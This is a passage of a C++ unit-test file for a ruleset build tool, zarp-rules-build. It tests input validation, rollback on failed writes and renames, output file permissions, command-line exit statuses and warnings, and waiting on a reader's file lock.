  const auto before = snapshot(out);
  for (const bad_case &c : kBad) {
    SCOPED_TRACE(c.name);
    const std::string file = tmp.write("bad.yaml", c.yaml);
    std::string want;
    // Splits the expected text at line ends. Each message in the table must therefore end in a
    // newline, because the result of strchr is used without a test for null.
    for (const char *p = c.messages; *p != '\0';) {
      const char *end = std::strchr(p, '\n');
      std::string lineText(p, end);
      // Some messages name the file a second time, as in "first at FILE:3", and its path is known
      // only now. The search begins again at the start after each replacement, so the scratch path
      // must not itself contain FILE.
      for (size_t at = lineText.find("FILE"); at != std::string::npos; at = lineText.find("FILE"))
        lineText.replace(at, 4, file);
      want += file + lineText + "\n";
      p = end + 1;
    }
    EXPECT_EQ(build(file, out), want);
    EXPECT_EQ(snapshot(out), before);
  }
}

TEST(RulesBuildBadInput, ProblemsOfSeveralFilesInOneRun) {
  scratch_dir tmp("dir");
  tmp.write("a.yaml", "groups: [{id: E}]\nrules: [{id: 1, name: a, groups: [E], kind: odd}]\n");
  tmp.write("b.json", "{\"rules\": [{\"id\": \"x\"}]}\n");
  // Not valid YAML, yet no message about it is expected: files with other extensions in a ruleset
  // directory are not read.
  tmp.write("c.txt", "ignored: [\n");
  // Both files are reported, so a problem in the first does not stop the reader from going on to
  // the second.
  EXPECT_EQ(build(tmp.path(), tmp.file("out"), false),
            tmp.file("a.yaml") +
                ":2: rule 1: \"kind\" must be parameter, file_marker or file_marker_or_excluded\n" +
                tmp.file("b.json") +
                ":1: rule: expected an integer from 1 to 2147483647, not \"x\"\n");
}

// Nesting past the reader's limit, and past the YAML parser's own guard, is
// refused in the same words.
TEST(RulesBuildBadInput, DeepNesting) {
  scratch_dir tmp("deep");
  for (int depth : {40, 5000}) {
    SCOPED_TRACE(depth);
    const std::string file = tmp.write(
        "deep.yaml", "rules: " + std::string(depth, '[') + std::string(depth, ']') + "\n");
    EXPECT_EQ(build(file, tmp.file("out"), false), file + ":1: nested more than 32 levels deep\n");
  }
}

// A file that cannot be written once others were: the whitelist of an
// application whose id leaves no room in its file name for the temporary
// suffix. Every temporary file already written is removed again.
TEST(RulesBuildBadInput, FailedWriteLeavesTheOutputAsItWas) {
  scratch_dir tmp("write");
  const std::string out = tmp.file("out");
  ASSERT_EQ(build(kSampleRules, out), "");
  const auto before = snapshot(out);
  // The ruleset built next has fewer rule files than the sample, so output that was partly
  // replaced would show up in the snapshot.
  ASSERT_EQ(::mkdir(tmp.file("rules").c_str(), 0755), 0);
  for (const char *f : {"00-base.yaml", "10-code-eval.yaml", "30-include.yaml"})
    tmp.write(std::string("rules/") + f, scratch_dir::read(kSampleRules + "/" + f));
  // The suffix "_rules_whitelist" adds 16 characters, giving a name of 246. That fits the usual
  // limit of 255, but leaves only 9 for the temporary suffix, so opening the temporary file fails
  // although the final name would be allowed.
  const std::string app(230, 'a');
  tmp.write("rules/70-app.yaml", "whitelists: [{application: " + app + ", scripts: []}]\n");
  const std::string error = build(tmp.file("rules"), out);
  EXPECT_EQ(error,
            out + "/applications/" + app + "_rules_whitelist: cannot write: File name too long\n");
  EXPECT_EQ(snapshot(out), before);
}

// A rename that fails once others were done: the mapped dump's target is a
// directory. The files already renamed go back to their earlier content.
TEST(RulesBuildBadInput, FailedRenameRestoresTheEarlierFiles) {
  scratch_dir tmp("rename");
  const std::string out = tmp.file("out");
  ASSERT_EQ(::mkdir(tmp.file("rules").c_str(), 0755), 0);
  for (const char *f : {"00-base.yaml", "10-code-eval.yaml", "30-include.yaml"})
    tmp.write(std::string("rules/") + f, scratch_dir::read(kSampleRules + "/" + f));
  // Puts earlier files in place, built from part of the sample, so that the full sample built
  // below has different content to replace them with.
  ASSERT_EQ(build(tmp.file("rules"), out), "");
  ASSERT_EQ(::unlink((out + "/.rulesdump").c_str()), 0);
  // A file cannot be renamed over a directory, so this rename fails after the temporary files were
  // written without trouble.
  ASSERT_EQ(::mkdir((out + "/.rulesdump").c_str(), 0755), 0);
  // Taken after the swap, so the directory standing in for the dump is part of the state that must
  // be kept.
  const auto before = snapshot(out);
  EXPECT_EQ(build(kSampleRules, out), out + "/.rulesdump: cannot write: Is a directory\n");
  EXPECT_EQ(snapshot(out), before);
}

// Directories made and files written are readable by the workers' users
// whatever the builder's umask.
TEST(RulesBuildOutput, ModesDoNotDependOnTheUmask) {
  scratch_dir tmp("mode");
  const std::string out = tmp.file("out");
  // Under this umask, plain creation with 0755 and 0644 would give 0700 and 0600. The modes
  // expected below are therefore reached only if the builder sets them itself.
  const mode_t old = ::umask(077);
  const std::string error = build(kSampleRules, out);
  ::umask(old);
  // Checked only after the umask is restored, because a failing assertion leaves the test at once
  // and would pass the strict umask on to later tests.
  ASSERT_EQ(error, "");
  const auto files = snapshot(out);
  // Makes sure the loop meets at least one directory the builder made, and not only files.
  EXPECT_TRUE(files.contains(out + "/applications"));
  for (const auto &[path, what] : files) {
    struct stat st;
    ASSERT_EQ(::stat(path.c_str(), &st), 0);
    // The mask keeps the permission, set-id and sticky bits and drops the file type, so an
    // unexpected special bit fails the test too.
    EXPECT_EQ(st.st_mode & 07777, what == "<dir>" ? 0755u : 0644u) << path;
  }
  struct stat st;
  ASSERT_EQ(::stat(out.c_str(), &st), 0);
  EXPECT_EQ(st.st_mode & 07777, 0755u);
}

// More patterns than the library's match bitset has bits: refused before
// anything is built.
TEST(RulesBuildBadInput, TooManyPatternsForTheBitset) {
  // Filled in directly, without the reader or check_ruleset, so the refusal must come from
  // compile_ruleset itself.
  rules_build::ruleset rs;
  rules_build::function_def f;
  f.name = "eval";
  f.group = 'E';
  rs.functions.push_back(f);
  rules_build::sig_rule r;
  r.id = 1;
  r.name = "a";
  r.functions = {"eval"};
  rules_build::sig_match m;
  m.hs = "x";
  // One pattern more than fits. 64 * 4096 is 262144 bits, and 262144 - 16 + 1 gives 262129
  // patterns. With the 16 bits counted besides the patterns that makes 262145, the number in the
  // message.
  r.match.assign(64 * 4096 - 16 + 1, m);
  rs.sig_rules.push_back(r);
  rules_build::build_outputs o;
  rules_build::problems p;
  EXPECT_FALSE(rules_build::compile_ruleset(rs, &o, &p));
  ASSERT_EQ(p.messages.size(), 1u);
  EXPECT_EQ(p.messages[0],
            "signature database: needs 262145 match bits (one a pattern); the library reads at "
            "most 262144");
}

// ---- the command line ---------------------------------------------------------------

TEST(RulesBuildTool, ExitStatusesAndCheckWritesNothing) {
  scratch_dir tmp("tool");
  const std::string out = tmp.file("out");
  const std::string bad = tmp.write("bad.yaml", "rules: 7\n");
  // Only the beginning of standard error is compared, so the usage text after a message need not
  // be repeated here. An empty string accepts any output, which leaves just the exit status to be
  // checked.
  struct {
    std::vector<std::string> args;
    int status;
    const char *err_begins;
  } const cases[] = {
      {{"--help"}, 0, ""},
      {{"--version"}, 0, ""},
      {{}, 255, "zarp-rules-build: no ruleset given\nusage:"},
      {{"--frobnicate", kSampleRules}, 255, "zarp-rules-build: unknown option --frobnicate\n"},
      {{"--out"}, 255, "zarp-rules-build: --out needs a directory\n"},
      {{"--check", "--out", out, bad}, 1, ""},
      {{"--check", "--out", out, kSampleRules}, 0, ""},
      {{"--out", "/proc/no/such/dir", kSampleRules}, 2, "/proc/no: cannot make"},
  };
  for (const auto &c : cases) {
    SCOPED_TRACE(c.args.empty() ? "no arguments" : c.args[0]);
    const run_result r = run_tool(c.args, tmp);
    EXPECT_EQ(r.status, c.status);
    EXPECT_EQ(r.err.substr(0, std::strlen(c.err_begins)), c.err_begins) << r.err;
  }
  // Compares the whole output, including the closing count with its singular "problem".
  EXPECT_EQ(run_tool({"--check", bad}, tmp).err,
            bad +
                ":1: \"rules\" must be a list, not a scalar\n"
                "zarp-rules-build: 1 problem; nothing written\n");
  struct stat st;
  // The cases above that name this directory also pass --check, so it must not exist yet.
  EXPECT_NE(::stat(out.c_str(), &st), 0);  // --check made nothing
  EXPECT_EQ(run_tool({"--out", out, kSampleRules}, tmp).status, 0);
  EXPECT_EQ(::stat((out + "/.rules").c_str(), &st), 0);
  // A signature database in the versioned directory, which the library
  // prefers, is named.
  const std::string primary = out + "/sigs/PA_RULES_VERSION/.rules.v2";
  ASSERT_EQ(::mkdir((out + "/sigs").c_str(), 0755), 0);
  ASSERT_EQ(::mkdir((out + "/sigs/PA_RULES_VERSION").c_str(), 0755), 0);
  tmp.write("out/sigs/PA_RULES_VERSION/.rules.v2", "");
  const run_result warned = run_tool({"--out", out, kSampleRules}, tmp);
  // A warning does not change the exit status, since the outputs were written.
  EXPECT_EQ(warned.status, 0);
  EXPECT_EQ(warned.err, "zarp-rules-build: warning: " + primary +
                            " exists; the library may load it instead of the files written\n");
  // So does an application whitelist the ruleset does not give.
  ASSERT_EQ(::unlink(primary.c_str()), 0);
  // An empty file is enough because the tool goes by the name alone. The primary database was
  // removed just before, so this warning must be the only output.
  tmp.write("out/applications/2002_rules_whitelist", "");
  EXPECT_EQ(run_tool({"--out", out, kSampleRules}, tmp).err,
            "zarp-rules-build: warning: " + out +
                "/applications/2002_rules_whitelist is not part of this ruleset but stays in "
                "force for its application\n");
}

// ---- the lock --------------------------------------------------------------------------

// A reader holding the shared lock on the lock file delays the plain dump:
// until it lets go, the new .rules is not there although the other files are.
TEST(RulesBuildLock, PlainDumpIsRenamedUnderTheExclusiveLock) {
  scratch_dir tmp("lock");
  const std::string out = tmp.file("out");
  // The directory and the lock file are made beforehand, so the reader has something to lock
  // before the builder first runs.
  ASSERT_EQ(::mkdir(out.c_str(), 0755), 0);
  const std::string lock_path = out + "/.zarp-lock";
  tmp.write("out/.zarp-lock", "");
  // Carries one byte from child to parent once the lock is held. Without it the build could take
  // the lock first and finish without waiting.
  int ready[2];
  ASSERT_EQ(::pipe(ready), 0);
  // A second process is needed because fcntl locks belong to a process: a lock held by the test
  // itself would not hold up a build running in it.
  const pid_t child = ::fork();
  ASSERT_GE(child, 0);
  // The child leaves only through _exit, so it runs neither the destructors of the scratch
  // directory nor the rest of the test program. Status 10 means no lock, 11 that the plain dump
  // appeared while the lock was held, 12 that the signature database never came, and 0 success.
  if (child == 0) {
    const int fd = ::open(lock_path.c_str(), O_RDONLY);
    // Start and length stay zero, which with SEEK_SET covers the whole file, however long it
    // becomes.
    struct flock lk {};
    lk.l_type = F_RDLCK;
    lk.l_whence = SEEK_SET;
    if (fd < 0 || ::fcntl(fd, F_SETLKW, &lk) != 0) ::_exit(10);
    (void)!::write(ready[1], "x", 1);
    // The builder renames the files before the plain dump while it waits
    // for the lock: once the signature database is there, hold on a little
    // longer and see that the plain dump has not come.
    struct stat st;
    bool staged = false;
    // Up to 6000 waits of 10 ms, about a minute, so a builder that never gets this far ends the
    // test with a status and does not hang it.
    for (int i = 0; i < 6000 && !staged; ++i) {
      staged = ::stat((out + "/.rules.v2").c_str(), &st) == 0;
      if (!staged) ::usleep(10 * 1000);
    }
    ::usleep(300 * 1000);
    // Looked up while the lock is still held, since it is released only when the process exits.
    const bool plain = ::stat((out + "/.rules").c_str(), &st) == 0;
    ::_exit(plain ? 11 : staged ? 0 : 12);
  }
  char x;
  ASSERT_EQ(::read(ready[0], &x, 1), 1);
  // Read once the child is known to hold the lock, so the time measured covers the whole wait.
  const auto t0 = std::chrono::steady_clock::now();
  EXPECT_EQ(build(kSampleRules, out), "");
  const auto waited = std::chrono::steady_clock::now() - t0;
  int st = 0;
  ASSERT_EQ(::waitpid(child, &st, 0), child);
  EXPECT_TRUE(WIFEXITED(st));
  EXPECT_EQ(WEXITSTATUS(st), 0);
  // The child sees the signature database only after the build has begun and then holds the lock
  // for another 300 ms, so a build that respects the lock cannot finish sooner.
  EXPECT_GE(waited, std::chrono::milliseconds(300));
  ::close(ready[0]);
  ::close(ready[1]);
}

}  // namespace
